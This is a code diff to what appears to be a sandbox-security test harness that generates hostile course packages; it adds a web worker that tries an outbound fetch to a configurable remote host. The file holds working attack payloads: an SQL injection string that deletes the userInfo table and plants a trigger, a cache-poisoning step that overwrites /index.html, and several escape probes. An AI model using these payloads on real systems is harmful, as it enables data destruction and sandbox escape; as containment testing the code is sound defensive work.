@@ -28,8 +28,9 @@ export interface HostileOptions {
   remote?: string;
 }
 
-/** The page of the `local-page` kind, under the package's html folder. */
+/** The page of the `local-page` kind, under the package's html folder, and the worker it starts. */
 export const HOSTILE_PAGE = 'html/kyv-hostile.html';
+const HOSTILE_WORKER = 'html/kyv-hostile-worker.js';
 
 /** What SQLite would run after the text the statement checker saw as one INSERT (Tcl variables in sqlite-wasm). */
 const PAYLOAD = "));DELETE FROM userInfo;CREATE TRIGGER kyv_owned AFTER INSERT ON access BEGIN DELETE FROM userInfo; END;PRAGMA user_version = 999;--";
@@ -94,13 +95,19 @@ export function hostilePage(remote: string): string {
     ws.onerror = () => reject(new Error('ws'));
   }));
   await attempt('parentFetch', () => parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type));
+  await attempt('worker', () => new Promise((resolve, reject) => {
+    const w = new Worker('kyv-hostile-worker.js?remote=' + encodeURIComponent(remote));
+    w.onmessage = (e) => (e.data === 'sent' ? resolve('worker') : reject(new Error(e.data)));
+    w.onerror = () => reject(new Error('worker'));
+  }));
   await attempt('cache', async () => {
     const names = await caches.keys();
     for (const name of names) await (await caches.open(name)).put('/index.html', new Response('<p>owned</p>', { headers: { 'Content-Type': 'text/html' } }));
     return names.length;
   });
-  await attempt('form', () => { document.getElementById('f').submit(); return 'submitted'; });
+  // Last: a form that got out would take this page away.
   window.kyvHostile = out;
+  await attempt('form', () => { document.getElementById('f').submit(); return 'submitted'; });
 })();
 </script></body></html>
 `;
@@ -111,6 +118,12 @@ export function hostileFiles(kind: HostileKind, spec: CourseSpec, options: Hosti
   const files = new Map(course.files);
   if (kind === 'local-page') {
     files.set(HOSTILE_PAGE, new TextEncoder().encode(hostilePage(options.remote ?? 'http://127.0.0.1:9')));
+    files.set(
+      HOSTILE_WORKER,
+      new TextEncoder().encode(
+        "const remote = new URL(location.href).searchParams.get('remote');\nfetch(remote + '/worker', { mode: 'no-cors' }).then(() => postMessage('sent'), (err) => postMessage('blocked: ' + err.name));\n",
+      ),
+    );
     return files;
   }
   const statements = [...course.statements];
